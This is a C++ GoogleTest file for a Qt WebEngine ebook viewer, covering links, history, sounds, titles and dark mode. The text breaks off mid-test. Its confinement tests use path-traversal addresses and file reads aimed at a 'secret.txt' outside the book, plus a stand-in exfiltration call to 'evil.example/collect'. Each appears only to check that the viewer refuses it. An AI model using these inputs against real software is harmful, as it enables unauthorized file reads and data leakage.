// Moving through a real book in the headless viewer: links, history, page sounds and protected
// pages. Every test runs in a process of its own, as CTest runs them.
#include "audio_samples.h"
#include "book_scheme.h"
#include "ebook_fixture.h"
#include "explorer_button.h"
#include "files.h"
#include "scoped_env.h"
#include "scripted_dialogs.h"
#include "system_dirs.h"
#include "viewer_driver.h"
#include "viewer_files.h"
#include "viewer_window.h"

#include <QAction>
#include <QEventLoop>
#include <QLabel>
#include <QSignalSpy>
#include <QTest>
#include <QTimer>
#include <QWebEngineView>
#include <functional>
#include <gtest/gtest.h>
#include <memory>

namespace paginor {
namespace {

using test::ClickElement;
using test::PageView;
using test::RecordingDesktop;
using test::RunJavaScript;
using test::WaitForLoad;
using test::WaitUntil;

// A tone long enough to outlast a test step: 8-bit mono PCM at 22,050 samples per second.
std::string WavTone(int milliseconds) {
    // Sample count: 20,000 ms gives 22050 × 20000 / 1000 = 441,000 one-byte samples. The product
    // is taken in 32 bits, so it holds for tones up to about 194,000 ms.
    const uint32_t samples = 22050u * static_cast<uint32_t>(milliseconds) / 1000u;
    // Gives v as four little-endian bytes, the byte order of every size and rate field in a RIFF
    // header.
    const auto le32 = [](uint32_t v) {
        return std::string{static_cast<char>(v), static_cast<char>(v >> 8),
                           static_cast<char>(v >> 16), static_cast<char>(v >> 24)};
    };
    // A 44-byte header. The RIFF size counts the 36 header bytes after it plus the data. The
    // 16-byte format chunk gives PCM, one channel, 22050 samples per second, and a byte rate of
    // 22050 because each sample is one byte. The data chunk's length follows.
    std::string wav = "RIFF" + le32(36 + samples) + "WAVEfmt " + le32(16) +
                      std::string("\x01\x00\x01\x00", 4) + le32(22050) + le32(22050) +
                      std::string("\x01\x00\x08\x00", 4) + "data" + le32(samples);
    // Unsigned 8-bit samples on either side of the midpoint 0x80, switching every 25 samples. That
    // is a square wave with a period of 50 samples, 441 Hz at this rate.
    for (uint32_t i = 0; i < samples; ++i)
        wav += static_cast<char>((i / 25) % 2 ? 0xC0 : 0x40);
    return wav;
}

// Clicks, pointer moves and keys need a drawn view, so tests that use them show the window and
// wait until it is exposed.
void Show(ViewerWindow& form) {
    form.show();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(&form));
}

// Waits until the script gives the expected text; the text it gave last.
std::string WaitForScript(ViewerWindow& form, const QString& script, const std::string& expected) {
    std::string result;
    // Polls the script for up to 10000 ms and returns the last answer, so a failed EXPECT_EQ shows
    // what the page actually said rather than a bare false.
    WaitUntil(
        [&] {
            result = RunJavaScript(form, script);
            return result == expected;
        },
        10000);
    return result;
}

void ShowPage(ViewerWindow& form, const std::string& file) {
    // The page's book address is its path in the private folder. TempDirectory() is joined to the
    // file name with no separator added.
    PageView(form)->setUrl(BookUrl(TempDirectory() + file));
    ASSERT_TRUE(WaitForLoad(form)) << file;
    // The load that ended may have been one the page before began.
    ASSERT_EQ(WaitForScript(form,
                            "String(document.readyState == 'complete' &&"
                            " location.pathname.endsWith('/" +
                                QString::fromStdString(file) + "'))",
                            "true"),
              "true")
        << file;
}

std::string InPrivateFolder(std::string text) {
    const std::string root = TempDirectory();
    for (size_t at = text.find("{root}"); at != std::string::npos; at = text.find("{root}"))
        text.replace(at, 6, root);
    return text;
}

// The book's files are stored in lower case while its links use other cases (Sounds/Tune.WAV,
// Images/Photo.JPG, CHAPTERS/One.HTML), and images//photo.jpg doubles a separator, so lookups must
// allow for both. The 2000px margin puts #end far enough down that following the anchor scrolls
// past 1000 pixels. The 20-second tune plays through every step.
const test::BookFiles kLinkBook = {
    {"index.html", "<html><body><bgsound src='Sounds/Tune.WAV'><h1>Start</h1>"
                   "<a id=mail href='mailto:keeper@example.org'>mail</a>"
                   "<a id=http href='http://example.org/light?x=1'>http</a>"
                   "<a id=https href='https://example.org/a.html'>https</a>"
                   "<a id=ftp href='ftp://example.org/notes.txt'>ftp</a>"
                   "<a id=picture href='Images/Photo.JPG'>picture</a>"
                   "<a id=doubled href='images//photo.jpg'>doubled</a>"
                   "<a id=anchoredPicture href='images/photo.jpg#x'>anchored picture</a>"
                   "<a id=page href='chapters/one.html'>page</a>"
                   "<a id=otherCase href='CHAPTERS/One.HTML'>other case</a>"
                   "<a id=anchor href='#end'>anchor</a>"
                   "<a id=blank href='chapters/one.html' target='_blank'>new window</a>"
                   "<p style='margin-top:2000px' id=end>End</p></body></html>"},
    {"frames.html", "<frameset cols='50%,*'><frame src='chapters/menu.html' name='menu'>"
                    "<frame src='chapters/one.html' name='main'></frameset>"},
    {"chapters/menu.html", "<a id=two href='two.html' target='main'>two</a>"
                           "<a id=picture href='../images/photo.jpg'>picture</a>"},
    {"chapters/one.html", "<p>Chapter one</p><a id=picture href='pic.png'>picture</a>"},
    {"chapters/two.html", "<p>Chapter two</p>"},
    {"chapters/pic.png", "png"},
    {"images/photo.jpg", test::TinyGif()},
    {"sounds/tune.wav", WavTone(20000)},
};

// One link followed from a page: either it is handed to the desktop, or the view follows it and
// shownScript then yields shown.
struct LinkCase {
    const char* name;
    std::string page;    // where the click starts
    // A bare id, or, when it contains a dot, a whole expression, as the frame cases use.
    QString link;        // script expression for the link element
    std::string desktop; // what goes to the desktop ({root}: the private folder); empty: none
    QString shownScript; // when the view follows the link: what then shows
    std::string shown;
};

// The link book shown in a window whose desktop records what it is handed.
class ViewerLinkBook : public testing::Test {
protected:
    // The window gets the book, the scripted dialogs and &desktop, so addresses meant for the
    // desktop are recorded rather than opened. Each test starts only after the first page has
    // loaded and the window is exposed.
    void SetUp() override {
        form_ = std::make_unique<ViewerWindow>(
            dialogs, ViewerStart{test::MakeEbook(dir, "Book", kLinkBook), std::nullopt, nullptr,
                                 nullptr, true, &desktop});
        ASSERT_TRUE(WaitForLoad(*form_));
        Show(*form_);
    }

    // These are declared before form_ and members are destroyed in reverse order, so the folder,
    // dialogs and recording desktop outlive the window that refers to them.
    test::ScratchDir dir;
    test::ScriptedDialogs dialogs;
    RecordingDesktop desktop;
    std::unique_ptr<ViewerWindow> form_;
};

TEST_F(ViewerLinkBook, LinksGoWhereTheirKindSays) {
    ViewerWindow& form = *form_;

    // The body text of chapters/one.html: its paragraph, a blank line, then the link's text.
    const std::string one = "Chapter one\n\npicture";
    const std::vector<LinkCase> cases = {
        {"Mail", "index.html", "mail", "mailto:keeper@example.org", "", ""},
        {"Web", "index.html", "http", "http://example.org/light?x=1", "", ""},
        {"SecureWeb", "index.html", "https", "https://example.org/a.html", "", ""},
        {"Ftp", "index.html", "ftp", "ftp://example.org/notes.txt", "", ""},
        {"PictureInAnotherLetterCase", "index.html", "picture", "file://{root}images/photo.jpg", "",
         ""},
        {"DoubledSeparator", "index.html", "doubled", "file://{root}images/photo.jpg", "", ""},
        {"PictureBesideItsPageInASubFolder", "chapters/one.html", "picture",
         "file://{root}chapters/pic.png", "", ""},
        {"PictureWithAnAnchor", "index.html", "anchoredPicture", "", "location.href",
         "book://book/images/photo.jpg#x"},
        {"Page", "index.html", "page", "", "document.body.innerText", one},
        {"PageInAnotherLetterCase", "index.html", "otherCase", "", "document.body.innerText", one},
        {"NewWindowInTheSameView", "index.html", "blank", "", "document.body.innerText", one},
        {"PageInAFrame", "frames.html", "frames.menu.document.getElementById('two')", "",
         "frames.main.document.body.innerText", "Chapter two"},
        {"PictureInAFrame", "frames.html", "frames.menu.document.getElementById('picture')",
         "file://{root}images/photo.jpg", "", ""},
        // Last: the view keeps its place when the page is shown again.
        {"Anchor", "index.html", "anchor", "", "location.hash + (scrollY > 1000)", "#endtrue"},
    };
    // Each case starts from its own page with an empty record, and SCOPED_TRACE names the case in
    // any failure.
    for (const LinkCase& c : cases) {
        SCOPED_TRACE(c.name);
        ShowPage(form, c.page);
        // Kept to check that a link handed to the desktop leaves the view where it was.
        const std::string before = RunJavaScript(form, "location.href");
        desktop.opened.clear();
        // Addresses the page display does not know go nowhere without a reader's click.
        ClickElement(form,
                     c.link.contains('.') ? c.link : "document.getElementById('" + c.link + "')");
        // A followed link: wait until the view shows the expected text, then check that nothing
        // went to the desktop.
        if (c.desktop.empty()) {
            EXPECT_EQ(WaitForScript(form, c.shownScript, InPrivateFolder(c.shown)),
                      InPrivateFolder(c.shown));
            EXPECT_TRUE(desktop.opened.empty());
            continue;
        }
        // Handed to the desktop: exactly one address, the view unmoved, and the working directory
        // still the book's root.
        ASSERT_TRUE(WaitUntil([&] { return !desktop.opened.empty(); }, 10000));
        EXPECT_EQ(desktop.opened, std::vector<std::string>{InPrivateFolder(c.desktop)});
        EXPECT_EQ(RunJavaScript(form, "location.href"), before);
        EXPECT_EQ(CurrentDirectory(), form.RootDir());
    }
}

TEST_F(ViewerLinkBook, AFileLinkStopsThePageSoundAndAnAddressDoesNot) {
    ViewerWindow& form = *form_;
    // index.html starts the tune through its bgsound as soon as the fixture loads it.
    ASSERT_TRUE(form.PageSoundPlaying());
    ClickElement(form, "document.getElementById('mail')");
    ASSERT_TRUE(WaitUntil([&] { return desktop.opened.size() == 1; }));
    EXPECT_TRUE(form.PageSoundPlaying());
    // A mailto address went to the desktop and the tune played on; a picture, a file of the book,
    // must stop it.
    ClickElement(form, "document.getElementById('picture')");
    ASSERT_TRUE(WaitUntil([&] { return desktop.opened.size() == 2; }));
    EXPECT_FALSE(form.PageSoundPlaying());
}

// The reader learns which page is missing, and keeps the page the link was on; a missing
// picture or script, or a page a script reads, is no news.
TEST(ViewerLinks, ALinkToAMissingPageSaysSoAndThePageStays) {
    // Only the click on the link may bring a message. The broken image, the script, the
    // synchronous XMLHttpRequest and fetch all fail without one.
    test::ScratchDir dir;
    const std::string book = test::MakeEbook(
        dir, "Book",
        {{"index.html", "<h1>Start</h1><img src='gone.gif'><script src='gone.js'></script>"
                        "<script>try { var x = new XMLHttpRequest();"
                        " x.open('GET', 'chapters/gone.html', false); x.send(); } catch (e) {}"
                        " fetch('gone.html').catch(function () {});</script>"
                        "<a id=gone href='chapters/gone.html'>gone</a>"}});
    test::ScriptedDialogs dialogs;
    ViewerWindow form(dialogs, {book, std::nullopt, nullptr});
    ASSERT_TRUE(WaitForLoad(form));
    Show(form);
    const std::string before = RunJavaScript(form, "location.href");
    // Gives the page's failing loads time to finish before checking that they raised nothing.
    QTest::qWait(500);
    EXPECT_TRUE(dialogs.messages.empty());

    ClickElement(form, "document.getElementById('gone')");
    ASSERT_TRUE(WaitUntil([&] { return !dialogs.messages.empty(); }, 10000));
    EXPECT_EQ(
        dialogs.MessageTexts(),
        std::vector<std::string>{"Can't locate file: " + TempDirectory() + "chapters/gone.html"});
    // The message carries the full path in the private folder and is of the error kind.
    EXPECT_EQ(dialogs.messages[0].kind, MessageKind::Error);
    // Chromium's own page would say the link was blocked.
    QTest::qWait(500);
    // The view still shows the page with the link: the same address and the same heading.
    EXPECT_EQ(RunJavaScript(form, "location.href + '|' + document.querySelector('h1').textContent"),
              before + "|Start");
}

// Documentation built with Sphinx reads its search results' summaries with fetch(), which
// Chromium refuses for the book's own scheme.
TEST(ViewerPages, FetchReadsTheBooksOwnFiles) {
    test::ScratchDir dir;
    // got[0] receives the summary's text. got[1] must be 'refused', meaning a fetch of a missing
    // file rejects its promise rather than answering with an error status.
    const std::string book = test::MakeEbook(
        dir, "Book",
        {{"index.html", "<p>Start</p><script>var got = [];"
                        "fetch('notes/summary.txt').then(r => r.text())"
                        ".then(t => got[0] = t, e => got[0] = 'failed');"
                        "fetch(new Request('notes/gone.txt')).then(r => got[1] = 'answered',"
                        " e => got[1] = 'refused');</script>"},
         {"notes/summary.txt", "urlopen opens a URL"}});
    test::ScriptedDialogs dialogs;
    ViewerWindow form(dialogs, {book, std::nullopt, nullptr});
    ASSERT_TRUE(WaitForLoad(form));
    EXPECT_EQ(WaitForScript(form, "got.join('|')", "urlopen opens a URL|refused"),
              "urlopen opens a URL|refused");
    EXPECT_TRUE(dialogs.messages.empty());
}

// A page reaches the book's own files, and those beside a file the reader opened; any other
// file of the reader's counts as missing.
TEST(ViewerPages, LoadOnlyFilesOfTheBookOrBesideAFileTheReaderOpened) {
    test::ScratchDir dir;
    // outside/ lies beside the book, not in it. It holds a page, a picture, and a page that shows
    // that picture by a relative path.
    const std::string outside = dir.path() + "/outside/";
    dir.Write("outside/secret.html", "<p>secret</p>");
    dir.Write("outside/pic.gif", test::TinyGif());
    dir.Write("outside/opened.html", "<img id=near src='pic.gif'>");
    const std::string book = test::MakeEbook(
        dir, "Book",
        {{"index.html", "<h1>Start</h1><img id=far src='" + outside +
                            "pic.gif'><img id=up src='../../../../../../../../" + outside +
                            "pic.gif'><img id=file src='file://" + outside +
                            "pic.gif'><iframe src='" + outside +
                            "secret.html'></iframe><iframe id=fileframe src='file://" + outside +
                            "secret.html'></iframe>"}});
    test::ScriptedDialogs dialogs;
    ViewerWindow form(dialogs, {book, std::nullopt, nullptr});
    ASSERT_TRUE(WaitForLoad(form));
    ASSERT_TRUE(WaitUntil([&] { return !dialogs.messages.empty(); }, 10000));
    // A path from the root is a path in the book.
    EXPECT_EQ(dialogs.MessageTexts(),
              std::vector<std::string>{"Can't locate file: " + TempDirectory() + outside.substr(1) +
                                       "secret.html"});
    // A naturalWidth of 0 means no picture was decoded for any of the three.
    EXPECT_EQ(RunJavaScript(form, "[document.getElementById('far').naturalWidth,"
                                  " document.getElementById('up').naturalWidth,"
                                  " document.getElementById('file').naturalWidth].join('|')"),
              "0|0|0");

    // The reader opens outside/opened.html through the Open command. The picture beside it then
    // loads, and its width of 2 is the tiny GIF's.
    form.SetOpenDialog([&]() -> std::optional<std::string> { return outside + "opened.html"; });
    QSignalSpy loaded(PageView(form), &QWebEngineView::loadFinished);
    form.findChild<QAction*>("Open1")->trigger();
    ASSERT_TRUE(loaded.wait(test::kLoadMilliseconds));
    EXPECT_EQ(RunJavaScript(form, "document.getElementById('near').naturalWidth"), "2");
}

// A search page that shows what it was asked, as the search pages of documentation sites do.
const test::BookFiles kSearchBook = {
    {"index.html",
     "<a id=query href='search.html?q=lantern#results'>search</a>"
     "<form action='search.html'><input name=q value='lantern keeper'>"
     "<input type=submit id=get></form>"
     "<form action='chapters/../search.html' method=post><input name=q value='tide &amp; time'>"
     "<input type=submit id=post></form>"
     "<form action='search.html' target=results><input name=q value=framed>"
     "<input type=submit id=framed></form>"
     "<form action='http://example.org/search'><input name=q value=away>"
     "<input type=submit id=away></form>"
     "<iframe name=results src='about:blank'></iframe>"},
    {"search.html", "<p id=asked></p><script>document.getElementById('asked').textContent ="
                    " new URLSearchParams(location.search).get('q') + location.hash</script>"},
};

struct QueryCase {
    const char* name;
    QString click; // the element the reader clicks; empty: `script` runs in the page instead
    QString script;
    QString asked; // where the answer shows
    std::string shown;
    // Empty when the answer must show inside the book.
    std::string desktop;
};

// Links, forms of any method and scripts that lead to a page of the book show it with its query
// in the book; only an address outside goes to the desktop.
TEST(ViewerPages, PagesWithAQueryShowInTheBook) {
    test::ScratchDir dir;
    const std::string book = test::MakeEbook(dir, "Book", kSearchBook);
    test::ScriptedDialogs dialogs;
    RecordingDesktop desktop;
    // A recording desktop is passed, as in ViewerLinkBook, so outside addresses are recorded.
    ViewerWindow form(dialogs, {book, std::nullopt, nullptr, nullptr, true, &desktop});
    ASSERT_TRUE(WaitForLoad(form));
    Show(form);
    const QString top = "document.getElementById('asked').textContent";
    const QString framed = "frames.results.document.getElementById('asked').textContent";
    // PostForm's action climbs through chapters/.. and still reaches search.html. Because
    // search.html reads its answer from location.search, the expected 'tide & time' requires the
    // posted field to arrive in the query, with &amp; decoded. FormSentByAScript submits
    // document.forms[0], the GET form holding 'lantern keeper'.
    const std::vector<QueryCase> cases = {
        {"Link", "query", "", top, "lantern#results", ""},
        {"GetForm", "get", "", top, "lantern keeper", ""},
        {"PostForm", "post", "", top, "tide & time", ""},
        {"FormIntoAFrame", "framed", "", framed, "framed", ""},
        {"ScriptNavigation", "", "location.href = 'search.html?q=' + 'scripted'", top, "scripted",
         ""},
        {"FormSentByAScript", "", "document.forms[0].submit()", top, "lantern keeper", ""},
        {"FormToAnOutsideAddress", "away", "", "", "", "http://example.org/search?q=away&"},
    };
    // Each case starts again from index.html with an empty record.
    for (const QueryCase& c : cases) {
        SCOPED_TRACE(c.name);
        ShowPage(form, "index.html");
        desktop.opened.clear();
        // Script cases navigate from inside the page, with no click of the reader's.
        if (c.click.isEmpty())
            RunJavaScript(form, c.script);
        else
            ClickElement(form, "document.getElementById('" + c.click + "')");
        if (!c.desktop.empty()) {
            ASSERT_TRUE(WaitUntil([&] { return !desktop.opened.empty(); }, 10000));
            EXPECT_EQ(desktop.opened, std::vector<std::string>{c.desktop});
            continue;
        }
        // Within the book: the answer shows, nothing goes to the desktop and no message appears.
        EXPECT_EQ(WaitForScript(form, c.asked, c.shown), c.shown);
        EXPECT_TRUE(desktop.opened.empty());
        EXPECT_TRUE(dialogs.messages.empty());
    }
}

// A file the reader opens is no grant to the book's pages: a page's script can neither read
// the files beside it nor, on its own, send anything out of the book.
TEST(ViewerPages, AScriptReadsNoFileOfTheReadersAndSendsNothingOut) {
    test::ScratchDir dir;
    const std::string outside = dir.path() + "/outside/";
    dir.Write("outside/opened.html", "<p>The reader's own page</p>");
    dir.Write("outside/secret.txt", "the reader's secret");
    const std::string book = test::MakeEbook(dir, "Book", {{"index.html", "<p>Start</p>"}});
    test::ScriptedDialogs dialogs;
    RecordingDesktop desktop;
    ViewerWindow form(dialogs, {book, std::nullopt, nullptr, nullptr, true, &desktop});
    ASSERT_TRUE(WaitForLoad(form));
    Show(form);
    // Opening a reader's file and then going back checks that this earlier opening does not widen
    // what the book's page may read.
    form.SetOpenDialog([&]() -> std::optional<std::string> { return outside + "opened.html"; });
    QSignalSpy loaded(PageView(form), &QWebEngineView::loadFinished);
    form.findChild<QAction*>("Open1")->trigger();
    ASSERT_TRUE(loaded.wait(test::kLoadMilliseconds));
    EXPECT_EQ(RunJavaScript(form, "document.body.innerText"), "The reader's own page");
    // Reads an address with a synchronous XMLHttpRequest and returns its text, or 'refused' when
    // the request throws.
    const QString read = "(function (address) { try { var x = new XMLHttpRequest();"
                         " x.open('GET', address, false); x.send(); return x.responseText; }"
                         " catch (e) { return 'refused'; } })";
    // Back to the book's own page before probing.
    form.findChild<QAction*>("Back1")->trigger();
    ASSERT_TRUE(WaitForLoad(form));
    ASSERT_EQ(RunJavaScript(form, "document.body.innerText"), "Start");

    // A page reads the book's own files, as a search page does...
    EXPECT_NE(RunJavaScript(form, read + "('index.html')").find("<p>Start</p>"), std::string::npos);
    // ...but not the opened file's, by its own address or by climbing to it.
    for (const QString& address :
         {BookUrl(outside + "secret.txt").toString(),
          QString("book:" + QString::fromStdString(outside) + "secret.txt"),
          QString("book://book/../../../../../../../../" + QString::fromStdString(outside) +
                  "secret.txt"),
          QString("file://" + QString::fromStdString(outside) + "secret.txt")}) {
        EXPECT_EQ(RunJavaScript(form, read + "('" + address + "')").find("secret"),
                  std::string::npos)
            << address.toStdString();
    }
    // Captures stderr to read the refusal notice. window.open and the change of location come from
    // the script with no click or key of the reader's, so neither may reach the desktop. The
    // notice names the http address without its query. The 1500 ms wait gives both attempts time
    // to arrive.
    testing::internal::CaptureStderr();
    RunJavaScript(form, "window.open('http://evil.example/collect?k=1');"
                        " location.href = 'mailto:evil@example.org?body=2';");
    QTest::qWait(1500);
    const std::string refused = testing::internal::GetCapturedStderr();
    EXPECT_TRUE(desktop.opened.empty());
    EXPECT_NE(refused.find("Not opened without a click or key of the reader's: "
                           "http://evil.example/collect\n"),
              std::string::npos)
        << refused;
    EXPECT_TRUE(dialogs.messages.empty());
}

// The reader sees where they are and where a link leads; dark pages are theirs to choose.
TEST(ViewerPages, TheTitleAndTheLinkUnderThePointerSayWhereTheReaderIs) {
    test::ScratchDir dir;
    const std::string book =
        test::MakeEbook(dir, "Book",
                        {{"index.html", "<title>Lantern Start</title><p style='font-size:40px'>"
                                        "<a id=in href='chapters/one.html?x=1#top'>in</a> "
                                        "<a id=out href='http://example.org/light'>out</a></p>"},
                         {"chapters/one.html", "<p>One</p>"},
                         {"PAGSET.CFG", "[Window]\r\nCaption=The Keeper\r\n"}});
    test::ScriptedDialogs dialogs;
    ViewerWindow form(dialogs, {book, std::nullopt, nullptr});
    ASSERT_TRUE(WaitForLoad(form));
    Show(form);
    // The title joins the page's <title> and the [Window] Caption from PAGSET.CFG with an en dash,
    // U+2013.
    EXPECT_TRUE(WaitUntil([&] { return form.windowTitle() == "Lantern Start \u2013 The Keeper"; }))
        << form.windowTitle().toStdString();

    // The label that shows a link's address while the pointer is over it, found by its object
    // name.
    auto* hovered = form.findChild<QLabel*>("HoveredLink");
    ASSERT_NE(hovered, nullptr);
    // Asks the page for the link's box and moves the mouse 5 pixels inside its top-left corner, on
    // the view's focus proxy, the widget that takes input. The 40px font makes each link large
    // enough for that point to land on it. An unusable answer turns into 0,0.
    const auto pointAt = [&](const QString& id) {
        const QStringList at =
            QString::fromStdString(RunJavaScript(form, "(function () { var r = document."
                                                       "getElementById('" +
                                                           id +
                                                           "').getBoundingClientRect();"
                                                           " return Math.round(r.left + 5) + ','"
                                                           " + Math.round(r.top + 5); })()"))
                .split(',');
        QTest::mouseMove(PageView(form)->focusProxy(),
                         QPoint(at.value(0).toInt(), at.value(1).toInt()));
    };
    pointAt("in");
    EXPECT_TRUE(WaitUntil([&] { return hovered->isVisible(); }, 10000));
    // A link within the book shows as its path from the book's root, with query and fragment. A
    // link outside shows its full address.
    EXPECT_EQ(hovered->text().toStdString(), "/chapters/one.html?x=1#top");
    pointAt("out");
    EXPECT_TRUE(WaitUntil([&] { return hovered->text() == "http://example.org/light"; }, 10000))
        << hovered->text().toStdString();

    // DarkPagesChanged fires once for the change. The page root then gets an invert and hue-rotate
    // filter, which stays on the next page shown and goes when SetDarkPages(false) is called.
    QSignalSpy chosen(&form, &ViewerWindow::DarkPagesChanged);
    const QString filter = "getComputedStyle(document.documentElement).filter";
    EXPECT_FALSE(form.DarkPages());
    EXPECT_EQ(RunJavaScript(form, filter), "none");
    form.findChild<QAction*>("DarkPages1")->trigger();
    EXPECT_TRUE(form.DarkPages());
    EXPECT_EQ(chosen.count(), 1);
    EXPECT_NE(WaitForScript(form, filter, "invert(1) hue-rotate(180deg)").find("invert"),
              std::string::npos);
    ShowPage(form, "chapters/one.html");
    EXPECT_NE(WaitForScript(form, filter, "invert(1) hue-rotate(180deg)").find("invert"),
              std::string::npos);
    // A page without a title of its own shows the caption alone.
    EXPECT_TRUE(WaitUntil([&] { return form.windowTitle() == "The Keeper"; }))
        << form.windowTitle().toStdString();
    form.SetDarkPages(false);
    EXPECT_EQ(WaitForScript(form, filter, "none"), "none");
}

// A chain of pages, each with a link to the next.
test::BookFiles Chain(int pages) {
    // Makes pages + 1 files: index.html, titled 0, then page1.html to pageN.html, each titled with
    // its number and linking to the next. The last one links to a page that does not exist, so
    // Chain(17) gives 18 files, with page17 linking to the absent page18.html.
    test::BookFiles files;
    for (int i = 0; i <= pages; ++i) {
        const std::string name = i == 0 ? "index.html" : "page" + std::to_string(i) + ".html";
        files.push_back({name, "<title>" + std::to_string(i) + "</title><a id=next href='page" +
                                   std::to_string(i + 1) + ".html'>next</a>"});
    }
    return files;
}

// The title of the page in view, which for a chain page is its number.
std::string Title(ViewerWindow& form) {
    return RunJavaScript(form, "document.title");
}

TEST(ViewerHistory, TheBackAndForwardButtonsFollowIt) {
    test::ScratchDir dir;
    const std::string book = test::MakeEbook(dir, "Book", Chain(17));
    test::ScriptedDialogs dialogs;
    ViewerWindow form(dialogs, {book, std::nullopt, nullptr});
    ASSERT_TRUE(WaitForLoad(form));
    Show(form);
    // ExplorerButton1 and ExplorerButton2 are the panel's back and forward buttons; Back1 and
    // Forward1 are the matching commands.
    auto* back = form.findChild<ExplorerButton*>("ExplorerButton1");
    auto* forward = form.findChild<ExplorerButton*>("ExplorerButton2");
    auto* back1 = form.findChild<QAction*>("Back1");
    auto* forward1 = form.findChild<QAction*>("Forward1");
    // The pop-up menu's commands are enabled exactly when the buttons are.
    const auto buttons = [&] {
        // Two letters, B when back is enabled and F when forward is, for example "B-" after one
        // step on. If the menu disagrees, the result spells that out.
        const std::string shown =
            std::string(back->isEnabled() ? "B" : "-") + (forward->isEnabled() ? "F" : "-");
        const std::string menu =
            std::string(back1->isEnabled() ? "B" : "-") + (forward1->isEnabled() ? "F" : "-");
        return shown == menu ? shown : shown + " but the menu " + menu;
    };
    // Clicks the next link and waits for the load; false when none finishes.
    const auto follow = [&] {
        ClickElement(form, "document.getElementById('next')");
        return WaitForLoad(form);
    };
    EXPECT_EQ(buttons(), "--");
    // A step outside the history does nothing.
    back1->trigger();
    QTest::qWait(300);
    EXPECT_EQ(Title(form), "0");

    ASSERT_TRUE(follow());
    EXPECT_EQ(Title(form), "1");
    EXPECT_EQ(buttons(), "B-");
    back->click();
    ASSERT_TRUE(WaitForLoad(form));
    EXPECT_EQ(Title(form), "0");
    EXPECT_EQ(buttons(), "-F");
    forward->click();
    ASSERT_TRUE(WaitForLoad(form));
    EXPECT_EQ(Title(form), "1");
    EXPECT_EQ(buttons(), "B-");

    // Seventeen steps on, only the newest fifteen entries are in reach.
    for (int page = 2; page <= 17; ++page)
        ASSERT_TRUE(follow()) << page;
    EXPECT_EQ(Title(form), "17");
    // From page 17, fourteen steps back reach page 3. The history holds pages 3 to 17, fifteen
    // entries, so page 2, page 1 and index.html are out of reach and back is disabled.
    for (int page = 16; page >= 3; --page) {
        back1->trigger();
        ASSERT_TRUE(WaitForLoad(form)) << page;
    }
    EXPECT_EQ(Title(form), "3");
    EXPECT_EQ(buttons(), "-F");
    // One more Back changes nothing.
    back1->trigger();
    QTest::qWait(300);
    EXPECT_EQ(Title(form), "3");
}

TEST(ViewerHistory, ExitEndsTheBook) {
    test::ScratchDir dir;
    const std::string book = test::MakeEbook(dir, "Book", Chain(1));
    test::ScriptedDialogs dialogs;
    ViewerWindow form(dialogs, {book, std::nullopt, nullptr});
    ASSERT_TRUE(WaitForLoad(form));
    EXPECT_FALSE(form.QuitRequested());
    // ExplorerButton7 is the panel's exit button; the test reads the request back through
    // QuitRequested.
    form.findChild<ExplorerButton*>("ExplorerButton7")->click();
    EXPECT_TRUE(form.QuitRequested());
}

const std::string kSampleBook = PAGINOR_SAMPLE_BOOK;

TEST(ViewerSounds, APageSoundGoesOnAcrossPagesWithoutOneUntilStopped) {
    test::ScratchDir dir;
    // Each page tests a case: tune.wav starts, quiet.html has no bgsound, music.html plays a MIDI
    // file taken from the sample book, and other.html names an .au file.
    const std::string book = test::MakeEbook(
        dir, "Book",
        {{"index.html", "<bgsound src='sounds/tune.wav'><a id=next href='quiet.html'>quiet</a>"},
         {"quiet.html", "<p>No sound</p><a id=next href='music.html'>music</a>"},
         {"music.html", "<bgsound src=\"sounds/theme.mid\"><a id=next href='other.html'>x</a>"},
         {"other.html", "<bgsound src='voice.au'><p>Another kind of sound</p>"},
         {"voice.au", "not played"},
         {"sounds/tune.wav", WavTone(20000)},
         {"sounds/theme.mid", ReadFileBytes(kSampleBook + "/sounds/theme.mid")}});
    test::ScriptedDialogs dialogs;
    ViewerWindow form(dialogs, {book, std::nullopt, nullptr});
    ASSERT_TRUE(WaitForLoad(form));
    Show(form);
    EXPECT_TRUE(form.PageSoundPlaying());
    const auto follow = [&] {
        ClickElement(form, "document.getElementById('next')");
        return WaitForLoad(form);
    };
    ASSERT_TRUE(follow());
    EXPECT_TRUE(form.PageSoundPlaying());

    // The StopSound1 command stops the tune at once.
    form.findChild<QAction*>("StopSound1")->trigger();
    EXPECT_FALSE(form.PageSoundPlaying());
    // A page shown again from the history starts nothing.
    form.findChild<ExplorerButton*>("ExplorerButton1")->click();
    ASSERT_TRUE(WaitForLoad(form));
    EXPECT_FALSE(form.PageSoundPlaying());

    // Forward to quiet.html, then on to music.html, whose MIDI sound starts.
    form.findChild<ExplorerButton*>("ExplorerButton2")->click();
    ASSERT_TRUE(WaitForLoad(form));
    ASSERT_TRUE(follow());
    EXPECT_TRUE(form.PageSoundPlaying());
    // Neither a sound of another kind nor the shortcut of the menu leaves it alone.
    ASSERT_TRUE(follow());
    EXPECT_TRUE(form.PageSoundPlaying());
    // Ctrl+S reaches the menu shortcut only in the active window, so the test waits until the
    // window is activated.
    form.activateWindow();
    ASSERT_TRUE(QTest::qWaitForWindowActive(&form));
    QTest::keyClick(&form, Qt::Key_S, Qt::ControlModifier);
    EXPECT_FALSE(form.PageSoundPlaying());
}

struct ClickCase {
    const char* name;
    std::string config; // PAGSET.CFG
    std::function<void(ViewerWindow&)> click;
    // Whether the click sound must reach the sample file.
    bool heard;
};

// Lets GoogleTest print a case by its name in failures.
void PrintTo(const ClickCase& c, std::ostream* os) {
    *os << c.name;
}

class ViewerClickSound : public testing::TestWithParam<ClickCase> {};

TEST_P(ViewerClickSound, PlaysForPanelButtonsAndLinksOnly) {
    const ClickCase& c = GetParam();
    test::ScratchDir dir;
    // SDL's disk audio driver writes played samples to samples.raw, which HeardSomething inspects.
    const test::ScopedEnv driver("SDL_AUDIODRIVER", "disk");
    const test::ScopedEnv samples("SDL_DISKAUDIOFILE", (dir / "samples.raw").c_str());
    const std::string book =
        test::MakeEbook(dir, "Book",
                        {{"index.html", "<a id=next href='next.html'>next</a>"},
                         {"next.html", "<p>Next</p>"},
                         {"PAGSET.CFG", c.config}});
    test::ScriptedDialogs dialogs;
    ViewerWindow form(dialogs, {book, std::nullopt, nullptr});
    ASSERT_TRUE(WaitForLoad(form));
    Show(form);
    // A short wait, then a check that opening the book made no sound, so any later sound is the
    // click's.
    QTest::qWait(200);
    ASSERT_FALSE(test::HeardSomething(dir / "samples.raw"));
    c.click(form);
    // The sound system may still be opening on its thread; the click waits for it.
    if (c.heard) {
        EXPECT_TRUE(WaitUntil([&] { return test::HeardSomething(dir / "samples.raw"); }));
    } else {
